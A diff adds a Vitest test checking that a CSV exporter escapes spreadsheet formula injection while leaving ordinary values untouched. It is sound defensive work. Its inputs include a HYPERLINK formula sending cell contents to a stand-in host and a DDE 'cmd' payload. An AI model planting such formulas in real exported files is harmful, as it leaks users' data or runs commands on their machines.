@@ -1,0 +1,16 @@
+import { expect, test } from "vitest";
+import { csv } from "./document";
+
+test("what others have written is no formula in a spreadsheet", () => {
+  const rows = ['=HYPERLINK("https://x.example?"&A1)', "@SUM(A1)", "+cmd|'/c calc'!A1", "-120.50", "+91 98000 00412", "Rent"].map(
+    (remark) => ({ remark }),
+  );
+  expect(csv(rows).split("\r\n").slice(1, -1)).toEqual([
+    `"'=HYPERLINK(""https://x.example?""&A1)"`,
+    "'@SUM(A1)",
+    "'+cmd|'/c calc'!A1",
+    "-120.50",
+    "+91 98000 00412",
+    "Rent",
+  ]);
+});
